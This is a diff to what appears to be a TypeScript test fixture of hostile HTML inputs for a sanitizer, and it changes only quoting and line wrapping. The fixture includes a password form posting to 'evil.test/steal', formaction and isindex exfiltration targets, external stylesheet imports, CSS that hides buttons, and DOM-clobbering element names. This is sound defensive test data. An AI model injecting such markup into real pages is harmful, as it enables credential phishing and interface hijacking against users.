@@ -72,12 +72,15 @@ export const HOSTILE_HTML: ReadonlyArray<readonly [string, string]> = [
   ['style sheet from another host', '<link rel="stylesheet" href="http://evil.test/x.css">'],
   ['style hiding every button', '<style>button,.van-button,.van-nav-bar{display:none!important}</style>'],
   ['style importing a sheet', '<style>@import url(http://evil.test/x.css);</style>'],
-  ['the app\'s own overlay class and root id', '<div id="app" class="van-overlay">遮罩</div>'],
+  ["the app's own overlay class and root id", '<div id="app" class="van-overlay">遮罩</div>'],
   ['names that clobber the document', '<img name="getElementById" src="https://img.test/ok.png"><a id="location" href="https://outside.test/c">x</a>'],
 
   // Forms and their controls
   ['form button that reloads the app', '<form><button>查看解析</button></form>'],
-  ['password form posting to another host', '<form action="http://evil.test/steal" method="post"><input type="password" name="p" placeholder="请输入密码"><input type="submit" value="提交"></form>'],
+  [
+    'password form posting to another host',
+    '<form action="http://evil.test/steal" method="post"><input type="password" name="p" placeholder="请输入密码"><input type="submit" value="提交"></form>',
+  ],
   ['button with a form action', '<button formaction="http://evil.test/steal" form="f">提交答案</button>'],
   ['isindex with an action', '<isindex action="http://evil.test/steal">'],
   ['select and textarea', '<select><option>A</option></select><textarea>填写</textarea>'],
